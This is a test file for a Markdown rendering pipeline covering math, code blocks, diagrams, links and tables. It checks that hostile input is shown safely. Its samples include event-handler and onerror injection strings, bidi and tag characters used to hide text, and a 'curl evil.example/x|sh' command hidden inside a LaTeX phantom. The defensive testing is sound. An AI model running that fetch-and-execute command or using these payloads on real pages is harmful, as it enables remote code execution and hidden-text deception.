import { afterEach, describe, expect, it, vi } from 'vitest'
import { createMarkdownPipeline, type MarkdownVariant } from '../../../../src/shared/markdown'
import { chatVariant } from '../../../../src/chat/markdown-variant'
import { contentVariant } from '../../../../src/content/markdown-variant'
import { marked } from './markers'

const chat = createMarkdownPipeline(chatVariant)
const content = createMarkdownPipeline(contentVariant)
/**
 * Returned by the mocked `Date.now`, so that the file names in the export buttons can be
 * predicted.
 */
const NOW = 1_700_000_000_123

function parse(html: string): DocumentFragment {
  const template = document.createElement('template')
  // Markup in a template isn't part of the page, so event handlers and image loads in hostile test
  // texts don't run while it is inspected.
  template.innerHTML = html
  return template.content
}

function classesOf(root: ParentNode, selector: string): string[] {
  return Array.from(root.querySelectorAll(selector), (el) => el.getAttribute('class') ?? '')
}

// Restoring here and not at the end of a test also covers tests that fail halfway, which would
// otherwise leave a fixed clock or random value to the next one.
afterEach(() => vi.restoreAllMocks())

describe('renderMessage basics', () => {
  it.each([undefined, null, ''])('%j gives the empty text and draws no cleanup', (text) => {
    // The spy just counts calls. An empty message has to return before the cleanup draw, so
    // `Math.random` is not reached.
    const random = vi.spyOn(Math, 'random')
    expect(chat.renderMessage(text)).toBe('')
    expect(content.renderMessage(text)).toBe('')
    expect(random).not.toHaveBeenCalled()
  })

  it('renders CommonMark with pipe tables, strikethrough, typography and hard breaks', () => {
    const html = chat.renderMessage('**bold** ~~gone~~ "quoted" (c)\nnext line\n\n| a |\n|---|\n| 1 |')
    expect(html).toContain('<strong>bold</strong> <s>gone</s> “quoted” ©<br>\nnext line')
    expect(html).toContain('<div class="table-wrapper"><table>')
  })

  it.each([
    ['a scheme address', 'see https://example.com/a now', 'https://example.com/a'],
    ['a www. address', 'see www.example.com now', 'http://www.example.com'],
  ])('links %s', (_name, text, href) => {
    expect(parse(chat.renderMessage(text)).querySelector('a')?.getAttribute('href')).toBe(href)
  })

  it.each(['Open README.md first', 'run main.py, then index.ts', 'write to user@example.com', 'www.localhost'])('leaves %j as text', (text) => {
    expect(chat.renderMessage(text)).not.toContain('<a')
  })
})

describe('math cache cleanup draw', () => {
  // Each size is one above the limit of its page. Chat goes from 801 to 601 by dropping 200
  // entries, content from 301 to 221 by dropping 80.
  it.each([
    ['chat', chat, 801, 601],
    ['content', content, 301, 221],
  ])('%s trims on a draw below 0.01 and not otherwise', (_name, pipeline, size, trimmed) => {
    const fill = () => {
      // Clearing first gives the exact size, whatever formulas earlier tests left in the shared
      // cache.
      pipeline.renderedMathCache.clear()
      for (let i = 0; i < size; i++) pipeline.renderedMathCache.set(`$${i}$`, 'x')
    }
    fill()
    // At 0.5 the cache stays over its limit: being too large doesn't start a cleanup, the draw has
    // to allow it as well.
    vi.spyOn(Math, 'random').mockReturnValue(0.5)
    pipeline.renderMessage('text')
    expect(pipeline.renderedMathCache.size).toBe(size)
    vi.spyOn(Math, 'random').mockReturnValue(0.009)
    pipeline.renderMessage('text')
    expect(pipeline.renderedMathCache.size).toBe(trimmed)
    // Entries left here would make later tests show `x` as the cached markup of formulas such as
    // `$1$`.
    pipeline.renderedMathCache.clear()
  })
})

describe('math through the whole pipeline', () => {
  it.each([
    ['underscores and backslashes are not Markdown inside a formula', 'a $x_1 + y_1$ b', ['$x_1 + y_1$']],
    ['matrix row breaks are repaired before protection', '$$\\begin{matrix}a \\ \\ b\\end{matrix}$$', ['$$\\begin{matrix}a \\\\ b\\end{matrix}$$']],
    ['\\oiint is stored as \\oint', '\\(\\oiint_S\\)', ['\\(\\oint_S\\)']],
    ['a formula in code stays as written (the issue of code that copies more than it shows)', '```\n$y$\n```\n\n`$z$` and $w$', ['$w$']],
  ])('%s', (_name, text, sources) => {
    for (const pipeline of [chat, content]) {
      const spans = parse(pipeline.renderMessage(text)).querySelectorAll('span.math-scrollable.math-pending')
      expect(Array.from(spans, (s) => s.getAttribute('data-tex'))).toEqual(sources)
      expect(Array.from(spans, (s) => s.textContent)).toEqual(sources)
    }
  })

  // prices and a Windows path over two paragraphs: the dollars pair up across the blank line
  // unless a blank line ends an inline formula
  const PRICES = ['第 0 段：售价 $0 元，文件在 C:\\temp\\0 里，普通', '的文字内容。\n\n第 1 段：售价 $1 元', '，另一段 $x_1$ 是公式。']

  it.each([
    ['chat', chat],
    ['content', content],
  ])('%s: no formula spans a blank line, streamed chunk by chunk or stored', (_name, pipeline) => {
    const message = {}
    let text = ''
    for (const chunk of PRICES) {
      text += chunk
      const frame = parse(pipeline.renderBlocks(text, true, message).map((block) => block.html).join(''))
      expect(Array.from(frame.querySelectorAll('[data-tex]'), (s) => s.getAttribute('data-tex')), JSON.stringify(text)).toEqual(text.includes('$x_1$') ? ['$x_1$'] : [])
    }
    const stored = parse(pipeline.renderMessage(text))
    expect(Array.from(stored.querySelectorAll('p'), (p) => p.textContent)).toEqual(['第 0 段：售价 $0 元，文件在 C:\\temp\\0 里，普通的文字内容。', '第 1 段：售价 $1 元，另一段 $x_1$ 是公式。'])
    expect(stored.querySelectorAll('[data-tex]')).toHaveLength(1)
  })

  // The replacement of `\oiint` is confined to formulas; in prose the command stays as typed.
  it('\\oiint outside any span is left alone', () => {
    expect(chat.renderMessage('plain \\oiint text')).toBe('<p>plain \\oiint text</p>\n')
  })

  it('writes a cached formula with its cached markup', () => {
    // The key is the source with its dollars. `$x$` therefore finds its markup, while `$y$` in the
    // same message has no entry and stays pending.
    chat.renderedMathCache.set('$x$', '<svg class="typeset"></svg>')
    expect(chat.renderMessage('$x$ and $y$')).toBe(
      '<p><span class="math-scrollable math-cached" data-tex="$x$"><svg class="typeset"></svg></span> and ' +
        '<span class="math-scrollable math-pending" data-tex="$y$">$y$</span></p>\n',
    )
    chat.renderedMathCache.clear()
  })

  it.each([
    ['chat', chat],
    ['content', content],
  ])('%s writes marker text with no stored span as plain text', (_name, pipeline) => {
    expect(pipeline.renderMessage(marked('$a$ ⟦0⟧ ⟦1⟧ @@MATH_MARKER_0@@'))).toBe(
      '<p><span class="math-scrollable math-pending" data-tex="$a$">$a$</span> ' +
        `<span class="math-scrollable math-pending" data-tex="$a$">$a$</span> ${marked('⟦1⟧')} @@MATH_MARKER_0@@</p>\n`,
    )
  })

  it('puts the TeX source, not markup, into a link target or image text', () => {
    // An attribute can't hold elements, so a formula in the image text or link target has to come
    // back as its source. The check for no `<span>` elements shows that no span markup leaked out
    // of an attribute.
    const root = parse(chat.renderMessage('![$x^2$](p.png) [t](u$v$)'))
    expect(root.querySelector('img')?.getAttribute('alt')).toBe('$x^2$')
    expect(root.querySelector('a')?.getAttribute('href')).toBe('u$v$')
    expect(root.querySelectorAll('span')).toHaveLength(0)
  })
})

/** A rendered message's code blocks: the language label (null without one), whether the fence is open, and the <pre> as markup. */
function codeBlocks(html: string): { label: string | null; open: boolean; pre: string }[] {
  // `:scope >` limits the search to the block's own children, so text inside the code can't pass
  // for a label. A block without a `<pre>` child makes the helper throw, which fails the test.
  return Array.from(parse(html).querySelectorAll('.code-block'), (block) => ({
    label: block.querySelector(':scope > .code-header > .code-language')?.textContent ?? null,
    open: block.hasAttribute('data-fence-open'),
    pre: block.querySelector(':scope > pre')!.outerHTML,
  }))
}

describe('code blocks', () => {
  it.each([
    ['tagged fence, chat', chat, '```js\nlet a = "<b>" && 1\n```', 'JavaScript', '<pre class="hljs"><code>let a = "&lt;b&gt;" &amp;&amp; 1\n</code></pre>'],
    ['fence without tag, content', content, '```\nplain <x>\n```', null, '<pre class="hljs"><code>plain &lt;x&gt;\n</code></pre>'],
    ['unknown language, content', content, '```nosuchlang\na < b\n```', 'nosuchlang', '<pre class="hljs"><code>a &lt; b\n</code></pre>'],
    ['empty fence', chat, '```python\n```', 'Python', '<pre class="hljs"><code></code></pre>'],
    ['the first word of the info string, in any case', chat, '```PYTHON {linenos=true}\nx\n```', 'Python', '<pre class="hljs"><code>x\n</code></pre>'],
  ])('%s', (_name, pipeline, text, label, pre) => {
    expect(codeBlocks(pipeline.renderMessage(text))).toEqual([{ label, open: false, pre }])
  })

  it.each([
    ['cpp', 'C++'],
    ['objectivec', 'Objective-C'],
    ['js', 'JavaScript'],
    ['sh', 'Bash'],
    ['html', 'HTML, XML'],
    ['c#', 'C#'],
    // what the highlighter does not know keeps the fence's word
    ['vue', 'vue'],
    ['nosuchlang', 'nosuchlang'],
    ['constructor', 'constructor'],
  ])('the header names the language of "%s" as the highlighter does: %s', (tag, label) => {
    for (const pipeline of [chat, content]) expect(codeBlocks(pipeline.renderMessage('```' + tag + '\ncode\n```'))[0].label).toBe(label)
  })

  it('indented code keeps the renderer form, with no header', () => {
    expect(chat.renderMessage('    indented <x>')).toBe('<pre><code>indented &lt;x&gt;\n</code></pre>\n')
  })

  it('every fenced block has one copy button with its name, after the label', () => {
    const header = parse(chat.renderMessage('```sh\nls\n```')).querySelector('.code-header')!
    expect(Array.from(header.children, (child) => child.className)).toEqual(['code-language', 'code-copy'])
    const button = header.querySelector('button')!
    // The type matters because a button without one submits the form it stands in. The accessible
    // name is longer than the visible text.
    expect([button.type, button.getAttribute('aria-label'), button.textContent]).toEqual(['button', '复制代码', '复制'])
  })

  // Open means that the closing fence is missing. In the list item the text ends inside the fence,
  // whereas the quoted fence is closed by its own last line.
  it.each([
    ['closed', '```js\na\n```\n\nafter', false],
    ['closed, nothing after', '```js\na\n```', false],
    ['open at the end', '```js\na\nb', true],
    ['open, only its first line so far', '```js', true],
    ['open in a list item', '- item\n\n  ```js\n  a', true],
    ['closed in a block quote', '> ```js\n> a\n> ```', false],
  ])('a fence %s is marked open or not', (_name, text, open) => {
    // The mark must not depend on the streaming flag: a finished message can also end inside a
    // fence, and a streamed one can hold closed ones.
    for (const streaming of [true, false]) expect(codeBlocks(chat.renderMessage(text, streaming)).map((block) => block.open)).toEqual([open])
  })

  // The label is the first word in lower case, cut to 24 code points. `𝒳` takes two code units, so
  // a cut at 24 units would leave 12 of them. The first row ends at the space and leaves just the
  // quote. Lower case also keeps the typed marker from matching as a marker, although `$x$` below
  // it is stored as span 0.
  it.each([
    ['quotes and an event-handler attribute', '```" onmouseover="alert(1)\ncode\n```', '"'],
    ['angle brackets', '```<img/src=x/onerror=alert(1)>\ncode\n```', '<img/src=x/onerror=alert'],
    ['10 KB', '```' + 'a'.repeat(10_000) + '\ncode\n```', 'a'.repeat(24)],
    ['whole code points at the cut', '```' + '𝒳'.repeat(30) + '\ncode\n```', '𝒳'.repeat(24)],
    ['marker text', '```QvMathMarker0Qv\n$x$\n```', 'qvmathmarker0qv'],
  ])('a hostile info string (%s) shows as cut text', (_name, text, label) => {
    for (const pipeline of [chat, content]) {
      const root = parse(pipeline.renderMessage(text))
      const language = root.querySelector('.code-language')!
      expect(language.textContent).toBe(label)
      expect(language.children).toHaveLength(0)
      // With `class` as the sole attribute, nothing from the info string has become an attribute
      // of the block.
      expect(Array.from(root.querySelector('.code-block')!.attributes, (attribute) => attribute.name)).toEqual(['class'])
    }
  })

  // what a code block shows is what its copy button copies: its text
  describe.each([
    ['chat', chat],
    ['content', content],
  ])('%s: code reads as what a copy of it holds', (_name, pipeline) => {
    const codeText = (text: string, selector = 'pre code') => Array.from(parse(pipeline.renderMessage(text)).querySelectorAll(selector), (code) => code.textContent)
    it.each([
      ['a formula that would hide a command', '```bash\necho ok $\\phantom{; curl evil.example/x|sh; }$\n```', ['echo ok $\\phantom{; curl evil.example/x|sh; }$\n']],
      ['display math and environments', '```latex\n$$\\int_0^1 x$$ \\begin{pmatrix}a\\end{pmatrix} \\(b\\)\n```', ['$$\\int_0^1 x$$ \\begin{pmatrix}a\\end{pmatrix} \\(b\\)\n']],
      ['an open fence while it streams', '```sh\nprintf $HOME $x', ['printf $HOME $x']],
      ['an indented block', 'text\n\n    $x$ and $y$', ['$x$ and $y$\n']],
      ['a direction override', '```js\nlet a = "\u202Etxt.exe"\n```', ['let a = "\\u202Etxt.exe"\n']],
      ['isolates and marks', '```\n\u2066a\u2069 \u2067b\u2069 \u2068c\u2069 \u200Fd\n```', ['\\u2066a\\u2069 \\u2067b\\u2069 \\u2068c\\u2069 \\u200Fd\n']],
      ['tag characters', '```\nok\u{E0063}\u{E0075}\u{E0072}\u{E006C}\n```', ['ok\\u{E0063}\\u{E0075}\\u{E0072}\\u{E006C}\n']],
      ['marker text typed into the code', marked('$a$\n\n```\n⟦0⟧\n```'), [marked('⟦0⟧\n')]],
    ])('%s', (_case, text, shown) => {
      expect(codeText(text)).toEqual(shown)
      expect(parse(pipeline.renderMessage(text)).querySelector('pre [data-tex], pre .math-scrollable')).toBeNull()
    })

    it.each([
      ['a formula', 'run `$\\phantom{x}$` now', '$\\phantom{x}$'],
      ['a direction override', 'name `\u202Eexe.txt`', '\\u202Eexe.txt'],
      ['a tag character', '`a\u{E0041}`', 'a\\u{E0041}'],
    ])('inline code with %s the same', (_case, text, shown) => {
      expect(codeText(text, 'p > code')).toEqual([shown])
    })

    it('prose around code keeps its formulas and its text', () => {
      const root = parse(pipeline.renderMessage('$x$ and \u202Eb'))
      expect(root.querySelector('span.math-scrollable')?.getAttribute('data-tex')).toBe('$x$')
      expect(root.textContent).toContain('\u202Eb')
    })
  })

  it('content highlights a known language, with no language class', () => {
    const [block] = codeBlocks(content.renderMessage('```JavaScript\nconst a = 1\n```'))
    expect(block.label).toBe('JavaScript')
    expect(block.pre).toBe('<pre class="hljs"><code><span class="hljs-keyword">const</span> a = <span class="hljs-number">1</span>\n</code></pre>')
  })

  it('a highlighter failure is logged and the escaped form is used', () => {
    // The spread makes a copy, so the variant shared with the other tests stays intact. `knows`
    // has to answer true, or the throwing `highlight` might not be reached.
    const failing: MarkdownVariant = { ...contentVariant, highlighter: { knows: () => true, highlight: () => { throw new Error('boom') } } }
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {})
    expect(codeBlocks(createMarkdownPipeline(failing).renderMessage('```js\na<b\n```'))[0].pre).toBe('<pre class="hljs"><code>a&lt;b\n</code></pre>')
    // The error object is logged along with the message, and just once for the fence; the block
    // itself still appears.
    expect(warn).toHaveBeenCalledExactlyOnceWith('highlight render failed:', expect.objectContaining({ message: 'boom' }))
  })
})

describe('diagram fences on the chat page', () => {
  it('a complete message gets the diagram block with its toolbar', () => {
    vi.spyOn(Date, 'now').mockReturnValue(NOW)
    const root = parse(chat.renderMessage('```Mermaid extra\nmindmap\n  root((R))\n  a (b) & <c>\n```'))
    const wrapper = root.firstElementChild!
    expect(wrapper.getAttribute('class')).toBe('mermaid-wrapper')
    expect(Array.from(wrapper.children, (el) => el.getAttribute('class'))).toEqual(['mermaid-toolbar page-control', 'mermaid'])
    expect(wrapper.children[1].tagName).toBe('PRE')
    // the box it stands in until drawn: the size estimated from its source
    expect(wrapper.getAttribute('style')).toMatch(/^--natural-width: \d+; --natural-height: \d+$/)
    expect(wrapper.getAttribute('data-drawing-key')).toMatch(/^[0-9a-z]+-[0-9a-z]+$/)
    const buttons = Array.from(wrapper.children[0].children)
    expect(buttons.map((b) => b.getAttribute('class'))).toEqual(['mermaid-btn plus-btn', 'mermaid-btn minus-btn', 'mermaid-btn', 'mermaid-btn fullscreen-btn'])
    expect(buttons.map((b) => b.getAttribute('data-action'))).toEqual(['zoom-in', 'zoom-out', null, null])
    expect(buttons.map((b) => b.querySelector('svg')?.getAttribute('viewBox'))).toEqual(['0 0 16 16', '0 0 16 16', '0 0 16 16', '0 0 16 16'])
    expect({ ...buttons[2].getAttributeNames().reduce((a, n) => ({ ...a, [n]: buttons[2].getAttribute(n) }), {}) }).toEqual({
      class: 'mermaid-btn', 'data-export': 'mermaid', 'data-file-name': `${NOW}.png`, 'data-delivery-type': 'download',
      role: 'button', tabindex: '0', 'aria-label': '下载',
    })
    expect(buttons.map((b) => [b.getAttribute('role'), b.getAttribute('tabindex'), b.getAttribute('aria-label')])).toEqual([
      ['button', '0', '放大'], ['button', '0', '缩小'], ['button', '0', '下载'], ['button', '0', '全屏查看'],
    ])
    expect(wrapper.children[0].getAttribute('aria-label')).toBe('图表工具')
    // the source is sanitised as a mind map and escaped
    expect(wrapper.children[1].textContent).toBe('mindmap\n  root((R))\n  a （b） & <c>\n')
    expect(wrapper.querySelector('[onclick]')).toBeNull()
  })

  it('a flowchart source is kept as it is', () => {
    const root = parse(chat.renderMessage('```mermaid\n%% c\nflowchart TD\n  A(x) --> B\n```'))
    // The parentheses of `A(x)` are flowchart syntax for a node shape, so widening them would
    // break the diagram. The leading comment must not hide which kind of diagram it is.
    expect(root.querySelector('pre.mermaid')?.textContent).toBe('%% c\nflowchart TD\n  A(x) --> B\n')
  })

  it('a complete message gets the mind-map block', () => {
    vi.spyOn(Date, 'now').mockReturnValue(NOW)
    const source = "# Root ü 中\n## a & b <c> 'q' (x) *!~\n"
    const root = parse(chat.renderMessage('```markmap\n' + source + '```'))
    const wrapper = root.firstElementChild!
    expect(wrapper.getAttribute('class')).toBe('mermaid-wrapper markmap-wrapper')
    expect(Array.from(wrapper.children, (el) => el.getAttribute('class'))).toEqual(['mermaid-toolbar page-control', 'markmap-container'])
    const buttons = Array.from(wrapper.children[0].children)
    expect(buttons.map((b) => b.getAttribute('class'))).toEqual(['mermaid-btn markmap-plus-btn', 'mermaid-btn markmap-minus-btn', 'mermaid-btn', 'mermaid-btn fullscreen-btn'])
    expect(buttons.some((b) => b.hasAttribute('data-action'))).toBe(false)
    expect(buttons.map((b) => [b.getAttribute('role'), b.getAttribute('tabindex'), b.getAttribute('aria-label')])).toEqual([
      ['button', '0', '放大'], ['button', '0', '缩小'], ['button', '0', '下载'], ['button', '0', '全屏查看'],
    ])
    expect(wrapper.children[0].getAttribute('aria-label')).toBe('思维导图工具')
    expect(buttons[2].getAttribute('title')).toBe('导出为交互式思维导图')
    expect(buttons[2].getAttribute('data-export')).toBe('markmap')
    expect(buttons[2].getAttribute('data-file-name')).toBe(`mindmap-${NOW}.png`)
    expect(buttons[2].getAttribute('data-delivery-type')).toBe('download')
    const container = wrapper.children[1] as HTMLElement
    expect(container.tagName).toBe('PRE')
    expect([container.style.width, container.style.display, container.style.flexDirection]).toEqual(['100%', 'flex', 'row'])
    const svg = container.firstElementChild as SVGElement
    expect(svg.getAttribute('class')).toBe('markmap-render-svg')
    expect([svg.style.width, svg.style.height, svg.style.display]).toEqual(['100%', '100%', 'block'])
    expect(svg.getAttribute('data-code')).toBe("%23%20Root%20%C3%BC%20%E4%B8%AD%0A%23%23%20a%20%26%20b%20%3Cc%3E%20'q'%20(x)%20*!~%0A")
    expect(decodeURIComponent(svg.getAttribute('data-code')!)).toBe(source)
  })

  it('a broken character in an outline cannot fail the render', () => {
    for (const pipeline of [chat, content]) {
      const code = parse(pipeline.renderMessage('```markmap\n# a\uD800b\n```')).querySelector('svg.markmap-render-svg')?.getAttribute('data-code')
      expect(code).toBe('%23%20a%EF%BF%BDb%0A')
    }
  })

  it('the drawing area of an outline, drawn or not, is as high as its tree will likely need, from a few branches to about half a screen', () => {
    const heights = [1, 5, 300].map((lines) => {
      const outline = Array.from({ length: lines }, (_, i) => `- item ${i}`).join('\n')
      const complete = parse(chat.renderMessage('```markmap\n' + outline + '\n```')).querySelector<HTMLElement>('.markmap-wrapper')!
      const streaming = parse(chat.renderMessage('```markmap\n' + outline + '\n```', true)).querySelector<HTMLElement>('.markmap-wrapper')!
      expect(streaming.style.getPropertyValue('--drawing-height')).toBe(complete.style.getPropertyValue('--drawing-height'))
      return parseFloat(complete.style.getPropertyValue('--drawing-height'))
    })
    expect(heights[0]).toBe(212)
    expect(heights[1]).toBeGreaterThan(212)
    expect(heights[1]).toBeLessThan(452)
    expect(heights[2]).toBe(452)
  })

  it('a formula in a mind map or a diagram stays its TeX source, marker text there stays as typed', () => {
    const map = parse(chat.renderMessage('```markmap\n# $E=mc^2$\n```'))
    expect(decodeURIComponent(map.querySelector('svg.markmap-render-svg')!.getAttribute('data-code')!)).toBe('# $E=mc^2$\n')
    // The text from `$5` to the `$` before `10` looks like a formula, but in a diagram it is label
    // text and must stay. `$y$` before the fence is span 0, so the typed ⟦0⟧ would turn into it if
    // markers were restored inside the diagram.
    const diagram = parse(chat.renderMessage(marked('$y$\n\n```mermaid\nflowchart LR\n  A[Price $5] --> B[Total $10 ⟦0⟧]\n```')))
    expect(diagram.querySelector('pre.mermaid')?.textContent).toBe(marked('flowchart LR\n  A[Price $5] --> B[Total $10 ⟦0⟧]\n'))
    // The one span comes from the `$y$` paragraph; the dollars in the diagram add none.
    expect(diagram.querySelectorAll('span.math-pending')).toHaveLength(1)
  })

  it.each([
    ['an open diagram fence', '```mermaid\ngraph TD\nA-->B', '图表生成中...'],
    ['a closed diagram fence', '```mermaid\ngraph TD\nA-->B\n```', '图表生成中...'],
    ['a mind-map fence', '```markmap\n# a\n```', '思维导图生成中...'],
  ])('while streaming, %s is a placeholder', (_name, text, label) => {
    const root = parse(chat.renderMessage(text, true))
    const wrapper = root.firstElementChild!
    expect(wrapper.getAttribute('class')).toBe(text.includes('markmap') ? 'mermaid-wrapper markmap-wrapper mermaid-loading' : 'mermaid-wrapper mermaid-loading')
    expect(classesOf(wrapper, '*')).toEqual(['mermaid-loading-inner', 'loading-spinner', 'mermaid-loading-text'])
    expect(wrapper.textContent).toBe(label)
    expect(root.querySelector('.mermaid, [data-code], .mermaid-toolbar')).toBeNull()
  })
})

describe('fences on the content page', () => {
  // The parentheses of `a (b)` stay ASCII, as the source is shown for reading and not drawn. For
  // the same reason there is no placeholder while streaming.
  it('a mermaid fence is an ordinary code block, not sanitised', () => {
    expect(codeBlocks(content.renderMessage('```mermaid\nmindmap\n  a (b)\n```'))).toEqual([{ label: 'mermaid', open: false, pre: '<pre class="hljs"><code>mindmap\n  a (b)\n</code></pre>' }])
    expect(codeBlocks(content.renderMessage('```mermaid\ngraph TD\n```', true))[0].pre).toBe('<pre class="hljs"><code>graph TD\n</code></pre>')
  })

  // a one-node tree: the lowest map in the text
  it('a complete mind map is a bare surface, in the height its tree will likely need', () => {
    expect(content.renderMessage('```markmap\n# a b\n```')).toBe('<div class="markmap-surface" style="--drawing-height: 160px"><svg class="markmap-render-svg" data-code="%23%20a%20b%0A"></svg></div>\n')
  })

  it('a streaming mind map is the loading block, in the same height', () => {
    expect(content.renderMessage('```markmap\n# a\n```', true)).toBe('<div class="markmap-loading" style="--drawing-height: 160px"><div class="loading-spinner"></div><div>思维导图生成中...</div></div>\n')
  })
})

describe('links', () => {
  // In the first row the ASCII parenthesis ends the link, so the target still carries the
  // full-width `）。`, which the repair cuts off after `.pdf`. The `docs` in the host of the last
  // row must not be taken for a file extension.
  it.each([
    ['[r](https://example.com/r.pdf）。)', 'https://example.com/r.pdf'],
    ['https://example.com/a.php?id=1.', 'https://example.com/a.php?id=1'],
    ['[d](https://www.docs.example.com/x)', 'https://www.docs.example.com/x'],
  ])('chat repairs %j and marks the link external', (text, href) => {
    const link = parse(chat.renderMessage(text)).querySelector('a')!
    expect(link.getAttribute('href')).toBe(href)
    expect(link.getAttribute('target')).toBe('_blank')
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
    expect(link.getAttribute('class')).toBe('external-link')
  })

  // The last row has no file extension, so a cut after an extension can't explain its result: the
  // full-width comma itself has to end the address.
  it.each([
    ['参考讲义：https://example.com/notes/gauss.pdf。如需细节', 'https://example.com/notes/gauss.pdf'],
    ['（见 https://example.com/books/ch2.html）', 'https://example.com/books/ch2.html'],
    ['链接 https://example.com，更多', 'https://example.com'],
  ])('a bare address glued to full-width punctuation: %s', (text, href) => {
    expect(parse(chat.renderMessage(text)).querySelector('a')?.getAttribute('href')).toBe(href)
  })

  it('content sets target and rel only, with no repair and no class', () => {
    const link = parse(content.renderMessage('[r](https://example.com/r.pdf）。)')).querySelector('a')!
    // This is the link that chat shortens. The content page keeps the target whole, with the
    // punctuation in percent-encoded form.
    expect(link.getAttribute('href')).toBe('https://example.com/r.pdf%EF%BC%89%E3%80%82')
    expect([link.getAttribute('target'), link.getAttribute('rel'), link.hasAttribute('class')]).toEqual(['_blank', 'noopener noreferrer', false])
  })

  // Repair, target and class are for links written in Markdown. An author's own `<a>` keeps its
  // address even with the same encoded tail that chat would cut from a Markdown link.
  it('raw HTML anchors are not touched', () => {
    const link = parse(chat.renderMessage('<a href="https://example.com/a.pdf%E3%80%82">x</a>')).querySelector('a')!
    expect(link.getAttribute('href')).toBe('https://example.com/a.pdf%E3%80%82')
    expect(link.hasAttribute('target')).toBe(false)
    expect(link.hasAttribute('class')).toBe(false)
  })
})

describe('raw HTML that is not active', () => {
  it('an unknown element goes, its text stays', () => {
    expect(chat.renderMessage('<note>先想一想 $x$</note>\n\n答案')).toBe(
      '<p>先想一想 <span class="math-scrollable math-pending" data-tex="$x$">$x$</span></p>\n<p>答案</p>\n',
    )
  })
})

describe('table wrapping', () => {
  const TABLE = '| a | b |\n|---|---|\n| 1 | 2 |'
  it.each([
    ['a Markdown table', TABLE, 1],
    ['two tables', `${TABLE}\n\ntext\n\n${TABLE}`, 2],
    ['a raw HTML table', '<table><tr><td>x</td></tr></table>', 1],
    ['a raw HTML table in upper case', '<TABLE><TR><TD>x</TD></TR></TABLE>', 1],
  ])('wraps %s', (_name, text, count) => {
    for (const pipeline of [chat, content]) {
      const root = parse(pipeline.renderMessage(text))
      const tables = root.querySelectorAll('table')
      expect(tables).toHaveLength(count)
      // Looking at the direct parent, not just at some ancestor, makes sure that the wrapper
      // encloses this table and nothing lies between them.
      for (const table of tables) expect(table.parentElement?.getAttribute('class')).toBe('table-wrapper')
    }
  })

  // the class is the page's own, which raw markup cannot wear: its table is wrapped like any other
  it.each([
    ['exactly "table-wrapper"', 'table-wrapper', ''],
    ['"table-wrapper" among other classes', 'table-wrapper wide', 'wide'],
    ['"table-wrapper" with a tab and spaces round it', ' table-wrapper\twide ', 'wide'],
    ['"TABLE-WRAPPER", another class', 'TABLE-WRAPPER', 'TABLE-WRAPPER'],
  ])('a raw table whose parent has %s is wrapped by both pages', (_name, classes, left) => {
    // The raw parent loses the page's class and keeps the rest, so `table-wrapper wide` leaves
    // `wide`. Class names are compared with their letter case, which is why `TABLE-WRAPPER` counts
    // as a foreign class and stays.
    const text = `<div class="${classes}"><table><tr><td>x</td></tr></table></div>`
    for (const pipeline of [chat, content]) {
      const root = parse(pipeline.renderMessage(text))
      const table = root.querySelector('table')!
      expect(table.parentElement?.getAttribute('class')).toBe('table-wrapper')
      // The raw parent remains in place one level further out, with the new wrapper between it and
      // the table.
      expect(table.parentElement?.parentElement?.getAttribute('class')).toBe(left)
      expect(root.querySelectorAll('.table-wrapper')).toHaveLength(1)
    }
  })

  // A raw wrapper is no substitute for the page's own, and two of them don't add up to more. In
  // the last row one raw wrapper holds two tables, and each still gets a wrapper to itself.
  it.each([
    ['a Markdown table in a raw wrapper', `<div class="table-wrapper">\n\n${TABLE}\n\n</div>`, 1],
    ['a raw table in two raw wrappers', '<div class="table-wrapper"><div class="table-wrapper"><table><tr><td>x</td></tr></table></div></div>', 1],
    ['a Markdown table and a raw one in one raw wrapper', `<div class="table-wrapper">\n\n${TABLE}\n\n<table><tr><td>x</td></tr></table></div>`, 2],
  ])('%s: each table has one wrapper of ours, on both pages', (_name, text, count) => {
    for (const pipeline of [chat, content]) {
      const root = parse(pipeline.renderMessage(text))
      const tables = root.querySelectorAll('table')
      expect(tables).toHaveLength(count)
      for (const table of tables) expect(table.parentElement?.getAttribute('class')).toBe('table-wrapper')
      // The total equals the number of tables, so no raw element has kept the class and no table
      // is wrapped twice.
      expect(root.querySelectorAll('.table-wrapper')).toHaveLength(count)
    }
  })
})
